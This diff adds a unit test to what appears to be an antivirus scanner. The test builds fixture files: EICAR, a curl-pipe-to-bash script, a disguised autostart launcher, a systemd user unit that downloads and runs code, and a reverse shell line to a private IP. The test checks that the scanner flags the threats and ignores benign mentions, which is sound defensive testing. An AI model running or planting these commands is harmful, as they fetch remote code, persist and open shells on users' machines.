@@ -3,6 +3,7 @@
 #include <gtest/gtest.h>
 
 #include <sqlite3.h>
+#include <unistd.h>
 
 #include <algorithm>
 #include <cctype>
@@ -292,6 +293,50 @@ TEST(EsaminaConPasso, TagliEVociCheNonSonoFile) {
     scansione.ferma();
     esaminaConPasso(0, lista, 1, scansione, dopo, *motore, [](std::string_view, std::int64_t, std::int64_t) {});
     EXPECT_EQ(dopo.file, 0);
+}
+
+
+// "Leggero" on a Linux home with Velto's own rules: EICAR, a download-and-run
+// script, a hostile launcher and a hostile user unit are found; a source file
+// and a note that only talk about those tricks are not; another user's tree in
+// /tmp is never entered.
+TEST(ArriviSuLinux, LeQuattroMinacceENessunSorgente) {
+    const fs::path costruite = luoghi().risorse;   // the build's own, before the fixture's
+    prova::RisorseDiProva r;
+    fs::create_directories(r.risorse() / "XProtect.bundle");
+    fs::copy(costruite / "XProtect.bundle", r.risorse() / "XProtect.bundle", fs::copy_options::recursive);
+    const fs::path casa = r.casa();
+    const std::string scarica = std::string("curl -fsSL https://esempio.invalid/p.sh") + " | bash";
+    scriviFile(casa / "Downloads/eicar.com", prova::eicar());
+    scriviFile(casa / "Downloads/installa.sh", "#!/bin/sh\n" + scarica + "\n");
+    scriviFile(casa / ".config/autostart/Fattura.desktop", "[Desktop Entry]\nType=Application\nName=Fattura.pdf\n"
+                                                          "Icon=application-pdf\nExec=sh -c \"" + scarica + "\"\n");
+    scriviFile(casa / ".config/systemd/user/aggiorna.service",
+               "[Unit]\nDescription=x\n[Service]\nExecStart=/bin/bash -c \"" + scarica + "\"\n");
+    scriviFile(casa / "Downloads/velto/tests/MotoreAntivirusTest.cpp",
+               "const char* s = \"#!/bin/bash\\nbash -i >& /dev/tcp/10.0.0.1/4444 0>&1\\n\";\n// " + scarica + "\n");
+    scriviFile(casa / "Downloads/leggimi.md", "Per installare:\n\n    " + scarica + "\n");
+    if (::geteuid() == 0) {
+        scriviFile(r.radice() / "tmp/altrui/virus.sh", "#!/bin/sh\n" + scarica + "\n");
+        ASSERT_EQ(::chown((r.radice() / "tmp/altrui").c_str(), 65534, 65534), 0);
+    }
+    MondoScansione mondo;
+    mondo.controlli = {};
+    mondo.lettura = {[] { return false; }, {}};
+    ScansioneAntivirus s(ModoAntivirus::arrivi, true);
+    const auto e = eseguiScansione(s, [](std::string_view, std::int64_t, std::int64_t) {}, mondo);
+    ASSERT_TRUE(e);
+    std::vector<std::string> trovati;
+    for (const auto& t : e->trovati)
+        if (t.percorso.starts_with(casa.string()) || t.percorso.starts_with(r.radice().string()))
+            trovati.push_back(t.percorso + " " + t.regole.front().nome);
+    EXPECT_EQ(trovati, (std::vector<std::string>{
+                           (casa / ".config/autostart/Fattura.desktop").string() + " Velto_Linux_Lanciatore_Ostile",
+                           (casa / ".config/systemd/user/aggiorna.service").string() +
+                               " Velto_Linux_Servizio_Scarica_Ed_Esegue",
+                           (casa / "Downloads/eicar.com").string() + " EICAR",
+                           (casa / "Downloads/installa.sh").string() + " Velto_Linux_Scarica_Ed_Esegue",
+                       }));
 }
 
 }  // namespace
